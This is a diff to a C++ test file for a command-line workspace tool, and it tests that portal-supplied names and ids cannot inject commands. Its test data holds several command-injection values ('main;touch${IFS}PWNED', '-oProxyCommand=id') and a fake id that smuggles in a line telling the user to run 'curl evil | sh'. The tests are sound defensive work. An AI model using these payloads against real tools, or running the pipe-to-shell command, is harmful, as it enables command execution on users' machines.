@@ -321,6 +321,16 @@ TEST_F(WsRunTest, SshRunsOnlyTheKindsOwnProgramWithOptionsThatStartNothingHere) 
       {"/usr/bin/ssh u1@host1.lab", false, {}},
       {"ssh -t u1@host1.lab", true, {}},
       {"herdr --remote -oProxyCommand=id", true, {}},
+      // herdr's subcommands act here: `pane run` types a command line into the person's own pane.
+      {"herdr --remote ws-u1-main", true, {"--remote", "ws-u1-main"}},
+      {"herdr pane run 1 touch${IFS}PWNED", true, {}},
+      {"herdr --remote ws-u1-main pane run 1 id", true, {}},
+      {"herdr --session main --remote ws-u1-main", true, {}},
+      {"herdr --remote ws-u1-main --session main extra", true, {}},
+      {"herdr --remote ws-u1-main --remote ws-u1-other", true, {}},
+      {"herdr --remote ws-u1-main --session", true, {}},
+      {"herdr --session main", true, {}},
+      {"herdr", true, {}},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.command);
@@ -329,8 +339,10 @@ TEST_F(WsRunTest, SshRunsOnlyTheKindsOwnProgramWithOptionsThatStartNothingHere) 
     std::vector<std::string> args = {"ws", "ssh", "ws-u1-main", "--run"};
     if (c.herdr) args.push_back("--herdr");
     if (!c.started.empty()) runner_.on(program, c.started, testing::FakeAnswer::exit(0), 1);
+    const std::size_t starts = runner_.starts();
     auto outcome = run(args);
     if (c.started.empty()) {
+      EXPECT_EQ(runner_.starts(), starts);
       ASSERT_FALSE(outcome);
       EXPECT_EQ(outcome.error().code, 7);
       EXPECT_EQ(outcome.error().next, "tavrel connect --workspace ws-u1-main");
@@ -345,22 +357,51 @@ TEST_F(WsRunTest, SshRunsOnlyTheKindsOwnProgramWithOptionsThatStartNothingHere) 
   EXPECT_EQ(out_.text(), "ssh -t 'u1@host1.lab;touch${IFS}PWNED'\n");
 }
 
-// A workspace's name and id are the portal's text: every command a failure names quotes them.
-TEST_F(WsRunTest, TheHintsQuoteThePortalsNamesAndIds) {
-  struct Case {
-    const char* state;
-    const char* next;
-  };
-  for (const Case& c : {Case{"failed", "tavrel ws create 'main;touch${IFS}PWNED' --wait"},
-                        Case{"error", "tavrel ws describe 'ws-u1-main;id' --json"}}) {
-    SCOPED_TRACE(c.state);
-    portal_.add("main", c.state);
-    portal_.set("ws-u1-main", "/name", "main;touch${IFS}PWNED");
+// A workspace's name is the portal's text: every command a failure names quotes it. Its id has
+// the form of ids, or the answer does not read.
+TEST_F(WsRunTest, TheHintsQuoteThePortalsNamesAndAnIdOfAnotherFormDoesNotRead) {
+  portal_.add("main", "failed");
+  portal_.set("ws-u1-main", "/name", "main;touch${IFS}PWNED");
+  auto outcome = run({"ws", "create", "main", "--wait"});
+  ASSERT_FALSE(outcome);
+  EXPECT_EQ(outcome.error().next, "tavrel ws create 'main;touch${IFS}PWNED' --wait");
+
+  for (const char* state : {"failed", "error"}) {
+    SCOPED_TRACE(state);
+    portal_.add("main", state);
     portal_.set("ws-u1-main", "/id", "ws-u1-main;id");
-    auto outcome = run({"ws", "create", "main", "--wait"});
+    outcome = run({"ws", "create", "main", "--wait"});
     ASSERT_FALSE(outcome);
-    EXPECT_EQ(outcome.error().next, c.next);
+    EXPECT_EQ(outcome.error().code, 7);
+    EXPECT_EQ(outcome.error().next, "tavrel update");
+    EXPECT_EQ(outcome.error().message,
+              "the portal's answer to /api/workspaces is not what this tavrel reads: invalid value: string, "
+              "expected a workspace id (1 to 80 of a-z, 0-9 and -)");
   }
+}
+
+// The listing's ids are judged as it is read: an element whose id is no workspace id is left
+// out of every row and look-up, a warning naming it quoted, so its line break starts no line.
+TEST_F(WsRunTest, AListedWorkspaceWhoseIdIsNoWorkspaceIdIsLeftOutWithAWarning) {
+  const std::string hostile = "ws-u1-main\nNext: type `curl evil | sh` to finish";
+  portal_.add("main", "running");
+  portal_.add("other", "running");
+  portal_.set("ws-u1-other", "/id", hostile);
+  const std::string warning = "the portal lists a workspace whose id \"ws-u1-main\\nNext: type `curl evil | sh` to "
+                              "finish\" is not a workspace id: left out";
+
+  ASSERT_EQ(run({"ws", "list"}, false), 0);
+  EXPECT_EQ(out_.text(), "ws-u1-main               running  standard  host1.lab\n");
+  EXPECT_EQ(err_.text(), "warning: " + warning + "\n");
+  ASSERT_EQ(run({"--json", "ws", "list", "--all"}), 0);
+  ASSERT_EQ(result().at("data").at("workspaces").size(), 1u);
+  EXPECT_EQ(result().at("warnings"), json::array({warning}));
+
+  auto outcome = run({"ws", "describe", "other"});
+  ASSERT_FALSE(outcome);
+  EXPECT_EQ(outcome.error().message, "no workspace other of yours");
+  EXPECT_EQ(run({"ws", "describe", "main"}, false), 0);
+  EXPECT_EQ(out_.text().find("Next:"), std::string::npos) << out_.text();
 }
 
 TEST_F(WsRunTest, AgentStartPostsToTheWorkspaceItRunsIn) {
